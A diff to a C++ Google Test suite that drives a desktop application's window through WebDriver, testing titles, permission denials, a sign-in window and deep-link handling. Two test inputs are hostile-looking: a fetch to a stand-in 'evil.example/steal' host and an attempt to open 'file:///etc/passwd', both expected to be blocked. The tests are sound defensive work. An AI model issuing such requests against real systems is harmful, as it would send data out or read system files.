@@ -1,7 +1,9 @@
 // The real application window, driven through WebKitWebDriver under a private Xvfb display.
 #include <gtest/gtest.h>
 
+#include <chrono>
 #include <fstream>
+#include <thread>
 
 #include "support/desktop_session.h"
 
@@ -38,8 +40,12 @@ TEST_F(Window, OpensTheMainWindowWithItsTitleAndSize) {
   auto rect = session_->command("GET", "/window/rect");
   EXPECT_EQ(rect["width"], 1200) << rect.dump();
   EXPECT_EQ(rect["height"], 800) << rect.dump();
-  EXPECT_EQ(call("window.__PENNOX__.window.current().title()"), (nlohmann::json{{"ok", "Ostrane Pennox"}}));
+  EXPECT_EQ(call("window.__PENNOX__.invoke('plugin:window|title', {label: 'main'})"),
+            (nlohmann::json{{"ok", "Ostrane Pennox"}}));
   EXPECT_EQ(call("Promise.resolve(window.__PENNOX__.window.label)"), (nlohmann::json{{"ok", "main"}}));
+  EXPECT_EQ(call("Promise.resolve(navigator.webdriver)"), (nlohmann::json{{"ok", true}}));
+  EXPECT_EQ(call("Promise.resolve(Object.isFrozen(window.__PENNOX__) && Object.isFrozen(window.__PENNOX__.http))"),
+            (nlohmann::json{{"ok", true}}));
 }
 
 TEST_F(Window, CommandsGetTheDispatchersExactAnswers) {
@@ -53,9 +59,11 @@ TEST_F(Window, PluginOperationsPassThePermissionCheck) {
             (nlohmann::json{{"err", "Command plugin:window|maximize not allowed by ACL"}}));
   EXPECT_EQ(call("window.__PENNOX__.invoke('plugin:process|exit', {code: 0})"),
             (nlohmann::json{{"err", "Command plugin:process|exit not allowed by ACL"}}));
-  EXPECT_EQ(call("window.__PENNOX__.app.getName()"), (nlohmann::json{{"ok", "Ostrane Pennox"}}));
-  EXPECT_EQ(call("window.__PENNOX__.http.fetch('https://evil.example/steal')"),
+  EXPECT_EQ(call("window.__PENNOX__.invoke('plugin:app|name')"), (nlohmann::json{{"ok", "Ostrane Pennox"}}));
+  EXPECT_EQ(call("window.__PENNOX__.http.fetch({method: 'GET', url: 'https://evil.example/steal', headers: [], body: null})"),
             (nlohmann::json{{"err", "url not allowed on the configured scope: https://evil.example/steal"}}));
+  EXPECT_EQ(call("window.__PENNOX__.openUrl('file:///etc/passwd')"),
+            (nlohmann::json{{"err", "url not allowed: file:///etc/passwd"}}));
 }
 
 TEST_F(Window, EventsComeBackToTheirListeners) {
@@ -63,6 +71,31 @@ TEST_F(Window, EventsComeBackToTheirListeners) {
       "new Promise((resolve) => window.__PENNOX__.listen('test-event', (e) => resolve(e.payload))"
       ".then(() => window.__PENNOX__.emit('test-event', {n: 7})))");
   EXPECT_EQ(got, (nlohmann::json{{"ok", {{"n", 7}}}}));
+}
+
+TEST_F(Window, TheFrontEndOpensAndClosesTheSignInWindow) {
+  const std::string open =
+      "window.__PENNOX__.window.create('login', {url: '/login/login/', title: 'Ostrane - Connexion', "
+      "width: 500, height: 900, resizable: false, center: true, decorations: true})";
+  EXPECT_EQ(call(open), (nlohmann::json{{"ok", nullptr}}));
+  EXPECT_EQ(call("window.__PENNOX__.window.list()"), (nlohmann::json{{"ok", {"login", "main"}}}));
+  EXPECT_EQ(call(open), (nlohmann::json{{"err", "a window with label `login` already exists"}}));
+  EXPECT_EQ(call("window.__PENNOX__.emitTo('login', 'nobody-listens', 1)"), (nlohmann::json{{"ok", nullptr}}));
+  EXPECT_EQ(call("window.__PENNOX__.window.setFocus('login')"), (nlohmann::json{{"ok", nullptr}}));
+  EXPECT_EQ(call("window.__PENNOX__.window.close('login')"), (nlohmann::json{{"ok", nullptr}}));
+  EXPECT_EQ(call("window.__PENNOX__.window.list()"), (nlohmann::json{{"ok", {"main"}}}));
+  EXPECT_EQ(call("window.__PENNOX__.window.show('nowhere')"), (nlohmann::json{{"err", "window not found: nowhere"}}));
+}
+
+TEST_F(Window, ADeepLinkReachesTheSignInWindowOnlyWhileItExists) {
+  const std::string wait_for_callback =
+      "new Promise((resolve) => { window.__PENNOX__.listen('oauth-callback', (e) => resolve(e.payload))"
+      ".then((off) => window.__PENNOX__.emit('deep-link://new-url', ['ostranepennox://auth?code=1', 'ostranepennox://other'])"
+      ".then(() => setTimeout(() => { off(); resolve('nothing'); }, 500))); })";
+  EXPECT_EQ(call(wait_for_callback), (nlohmann::json{{"ok", "nothing"}})) << "no sign-in window yet";
+  EXPECT_EQ(call("window.__PENNOX__.window.create('login', {url: '/login/login/'})"), (nlohmann::json{{"ok", nullptr}}));
+  EXPECT_EQ(call(wait_for_callback), (nlohmann::json{{"ok", "ostranepennox://auth/?code=1"}}));
+  EXPECT_EQ(call("window.__PENNOX__.window.close('login')"), (nlohmann::json{{"ok", nullptr}}));
 }
 
 TEST_F(Window, ThePolicyBlocksInlineScriptsAndAllowsEval) {
@@ -100,6 +133,43 @@ TEST_F(Window, TakesAScreenshot) {
   if (const char* out = std::getenv("PENNOX_SCREENSHOT")) {
     std::ofstream(out) << png.get<std::string>();
   }
+}
+
+// Each test has a program of its own: these end it.
+class WindowLifecycle : public ::testing::Test {
+ protected:
+  void SetUp() override {
+    std::string why;
+    session_ = DesktopSession::start(PENNOX_APP_PATH, why);
+    if (!session_) GTEST_SKIP() << why;
+  }
+  nlohmann::json call(const std::string& expression) {
+    return session_->run_async(
+        "const done = arguments[arguments.length - 1];"
+        "Promise.resolve().then(() => " + expression + ").then("
+        "(v) => done({ok: v === undefined ? null : v}), (e) => done({err: e}));");
+  }
+  bool program_answers() { return session_->command("GET", "/title").is_string(); }
+  std::unique_ptr<DesktopSession> session_;
+};
+
+TEST_F(WindowLifecycle, ClosingTheSignInWindowWithoutASignInEndsTheHiddenApplication) {
+  EXPECT_EQ(call("window.__PENNOX__.window.create('login', {url: '/login/login/'})"), (nlohmann::json{{"ok", nullptr}}));
+  EXPECT_EQ(call("window.__PENNOX__.window.hide('main')"), (nlohmann::json{{"ok", nullptr}}));
+  session_->run_async(
+      "const done = arguments[arguments.length - 1]; window.__PENNOX__.window.close('login'); setTimeout(done, 300);");
+  std::this_thread::sleep_for(std::chrono::milliseconds(500));
+  EXPECT_FALSE(program_answers());
+}
+
+TEST_F(WindowLifecycle, AfterASignInTheApplicationLivesOn) {
+  EXPECT_EQ(call("window.__PENNOX__.window.create('login', {url: '/login/login/'})"), (nlohmann::json{{"ok", nullptr}}));
+  EXPECT_EQ(call("window.__PENNOX__.window.hide('main')"), (nlohmann::json{{"ok", nullptr}}));
+  EXPECT_EQ(call("window.__PENNOX__.emit('auth-success')"), (nlohmann::json{{"ok", nullptr}}));
+  EXPECT_EQ(call("window.__PENNOX__.window.close('login')"), (nlohmann::json{{"ok", nullptr}}));
+  std::this_thread::sleep_for(std::chrono::milliseconds(300));
+  EXPECT_TRUE(program_answers());
+  EXPECT_EQ(call("window.__PENNOX__.window.list()"), (nlohmann::json{{"ok", {"main"}}}));
 }
 
 }  // namespace
